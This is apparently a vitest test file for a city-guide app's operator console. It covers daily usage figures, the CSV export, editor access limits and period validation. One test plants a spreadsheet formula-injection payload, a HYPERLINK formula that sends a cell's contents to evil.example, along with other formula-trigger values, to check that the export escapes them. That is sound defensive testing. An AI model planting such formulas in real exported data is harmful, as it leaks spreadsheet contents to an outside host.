// The operator's figures: counted from the requests the server answers anyway, shown per totem
// and day to those who may edit the totem, and exported as a CSV a spreadsheet reads safely.
import { beforeAll, describe, expect, it, vi } from 'vitest';
import { DEMO_PUSH_APP_ID } from '../options.js';
import { consoleKit, PASSWORD, type Signed } from '../testing/console-kit.js';
import { form, useTestServer } from '../testing/test-server.js';
import { formatStamp } from '../time.js';
import { csvCell } from './csv.js';
import { periodOf } from './figure-pages.js';
import { hashPassword } from './passwords.js';

const t = useTestServer();
const kit = consoleKit(t);
let admin: Signed;
let lina: Signed;
const DAY_MS = 86_400_000;

beforeAll(async () => {
  const now = t.now();
  await t.server.store.accounts.create('amelia', 'administrator', await hashPassword(PASSWORD), now);
  const lina_ = await t.server.store.accounts.create('lina', 'editor', await hashPassword(PASSWORD), now);
  await t.server.store.accounts.setTotems(lina_, [1]);
  admin = await kit.signedIn('amelia');
  lina = await kit.signedIn('lina');
});

const register = (player: string, point = 'napoli-centro') =>
  t.get('api/v1/onesignal', {
    method: 'POST',
    headers: { 'content-type': 'text/plain' },
    body: JSON.stringify({ player, point, check: DEMO_PUSH_APP_ID }),
  });
const claim = (poi: number, player: string) => t.get('api/v1/discounts', form({ poi: String(poi), player }));
const open = (path: string, who: Signed) => t.get(path, { headers: { cookie: who.cookie } });
/** Each figure's total on the dashboard, by its heading. */
const totals = async (path: string, who: Signed) => {
  const page = await (await open(path, who)).text();
  return Object.fromEntries(
    [...page.matchAll(/<h2 id="fig-(\w+)">[^<]*<\/h2><p class="total">(\d+)<\/p>/g)].map((m) => [
      m[1],
      Number(m[2]),
    ]),
  );
};
const csvLines = async (path: string, who: Signed) => {
  const answer = await open(path, who);
  expect(answer.status).toBe(200);
  expect(answer.headers.get('content-type')).toBe('text/csv; charset=utf-8');
  const bytes = new Uint8Array(await answer.arrayBuffer());
  // The byte-order mark first, so that a spreadsheet reads it as UTF-8.
  expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  return new TextDecoder().decode(bytes).trimEnd().split('\r\n');
};

describe('the figures', () => {
  it('count syncs, full downloads, new registrations and coupons per totem and day', async () => {
    const today = '2025-06-10';
    // Two phones' first syncs (with no date, or from the epoch), then one's next sync, asking
    // only for what changed.
    const since = (stamp: string) => `pois?date=${encodeURIComponent(stamp)}`;
    for (const path of ['pois', since(formatStamp(0, 'Europe/Rome')), since(t.stamp()), 'tours', 'events'])
      expect((await t.get(`api/v1/napoli-centro/${path}`)).status).toBe(200);
    expect((await t.get('api/v1/firenze-signoria/pois')).status).toBe(200);
    expect((await t.get('api/v1/atlantis/pois')).status).toBe(404);
    // A phone registering again, or without a push id, is no new registration.
    for (const player of ['phone-a', 'phone-a', 'phone-b', ''])
      expect((await register(player)).status).toBe(200);
    // The same phone claiming twice on a day has one coupon.
    for (const [poi, player] of [
      [131, 'phone-a'],
      [131, 'phone-a'],
      [131, 'phone-b'],
      [134, 'phone-a'],
    ] as const)
      expect((await claim(poi, player)).status).toBe(200);

    const naples = `console/figures?totem=napoli-centro&from=${today}&to=${today}`;
    expect(await totals(naples, admin)).toEqual({ syncs: 3, downloads: 2, registrations: 2, coupons: 3 });
    expect(await totals(`console/figures?totem=firenze-signoria&from=${today}&to=${today}`, admin)).toEqual({
      syncs: 1,
      downloads: 1,
      registrations: 0,
      coupons: 0,
    });

    // The next day starts from nothing, and a period holds both.
    t.advance(DAY_MS);
    // Sessions end within a day.
    admin = await kit.signedIn('amelia');
    lina = await kit.signedIn('lina');
    await t.get('api/v1/napoli-centro/pois');
    await claim(131, 'phone-a');
    expect(await totals('console/figures?totem=napoli-centro&from=2025-06-11&to=2025-06-11', admin)).toEqual({
      syncs: 1,
      downloads: 1,
      registrations: 0,
      coupons: 1,
    });
    const both = 'totem=napoli-centro&from=2025-06-10&to=2025-06-11';
    expect(await totals(`console/figures?${both}`, lina)).toEqual({
      syncs: 4,
      downloads: 3,
      registrations: 2,
      coupons: 4,
    });
    const page = await (await open(`console/figures?${both}`, lina)).text();
    expect(page).toMatch(/Pizzeria Antica Forneria Partenopea<\/a><\/th><td class="number">3</);
    expect(page).toContain('<title>2025-06-11: 1</title>');

    expect(await csvLines(`console/figures.csv?${both}`, admin)).toEqual([
      'Giorno,Totem,Cosa,Offerta,Totale',
      '2025-06-10,Napoli Centro,Sincronizzazioni,,3',
      '2025-06-10,Napoli Centro,Scaricamenti completi,,2',
      '2025-06-10,Napoli Centro,Iscrizioni alle notifiche,,2',
      '2025-06-10,Napoli Centro,Coupon richiesti,Pizzeria Antica Forneria Partenopea,2',
      '2025-06-10,Napoli Centro,Coupon richiesti,Trattoria Nennella dei Quartieri,1',
      '2025-06-11,Napoli Centro,Sincronizzazioni,,1',
      '2025-06-11,Napoli Centro,Scaricamenti completi,,1',
      '2025-06-11,Napoli Centro,Iscrizioni alle notifiche,,0',
      '2025-06-11,Napoli Centro,Coupon richiesti,Pizzeria Antica Forneria Partenopea,1',
    ]);
  });

  it('never fail the visitor’s answer when a count cannot be written', async () => {
    const failing = vi
      .spyOn(t.server.store.figures, 'count')
      .mockRejectedValue(new Error('the database does not answer'));
    try {
      expect((await t.get('api/v1/napoli-centro/pois')).status).toBe(200);
      expect((await register('phone-c')).status).toBe(200);
      expect(failing).toHaveBeenCalledTimes(3);
    } finally {
      failing.mockRestore();
    }
  });

  it('show an editor only the totems they were given', async () => {
    const own = await open('console/figures', lina);
    expect(own.status).toBe(200);
    const page = await own.text();
    expect(page).toContain('<option value="napoli-centro" selected>');
    expect(page).not.toContain('firenze-signoria');
    for (const path of [
      'console/figures?totem=firenze-signoria',
      'console/figures.csv?totem=firenze-signoria',
    ])
      expect((await open(path, lina)).status).toBe(404);
    expect((await t.get('console/figures.csv', { redirect: 'manual' })).status).toBe(303);
  });

  it('write the names in the CSV as text, never as a formula', async () => {
    await t.server.store.content.change('pois', 134, {
      name: { it: '=HYPERLINK("http://evil.example/?"&A1,"Trattoria")', en: '@SUM(1,2)' },
    });
    const lines = await csvLines(
      'console/figures.csv?totem=napoli-centro&from=2025-06-10&to=2025-06-10',
      admin,
    );
    expect(lines).toContain(
      `2025-06-10,Napoli Centro,Coupon richiesti,"'=HYPERLINK(""http://evil.example/?""&A1,""Trattoria"")",1`,
    );
    const cells = [
      ['=1+2', "'=1+2"],
      ['+39 081', "'+39 081"],
      ['-5', "'-5"],
      ['@cmd', "'@cmd"],
      ['\tx', "'\tx"],
      ['Caffè, dolci', '"Caffè, dolci"'],
      ['Il "Gambrinus"', '"Il ""Gambrinus"""'],
      ['a\nb', '"a\nb"'],
      ['Napoli', 'Napoli'],
    ];
    expect(cells.map(([value]) => [value, csvCell(value)])).toEqual(cells);
    expect(csvCell(-5)).toBe('-5');
  });

  it('refuse a period that is not one, and show the last 30 days when none is asked for', async () => {
    expect(periodOf({}, '2025-06-10')).toHaveLength(30);
    expect(periodOf({}, '2025-06-10')?.[0]).toBe('2025-05-12');
    expect(periodOf({ from: '2024-02-28', to: '2024-03-01' }, '2025-06-10')).toEqual([
      '2024-02-28',
      '2024-02-29',
      '2024-03-01',
    ]);
    for (const query of [
      { from: '2025-06-11', to: '2025-06-10' },
      { from: '2025-02-30', to: '2025-03-02' },
      { from: '10/06/2025', to: '2025-06-10' },
      { from: '2024-06-09', to: '2025-06-10' },
    ]) {
      expect(periodOf(query, '2025-06-10')).toBeNull();
      const search = new URLSearchParams({ totem: 'napoli-centro', ...query });
      const page = await open(`console/figures?${search}`, admin);
      expect(page.status).toBe(400);
      expect(await page.text()).toContain('Periodo non valido');
      expect((await open(`console/figures.csv?${search}`, admin)).status).toBe(400);
    }
    expect(periodOf({ from: '2024-06-10', to: '2025-06-10' }, '2025-06-10')).toHaveLength(366);
  });
});
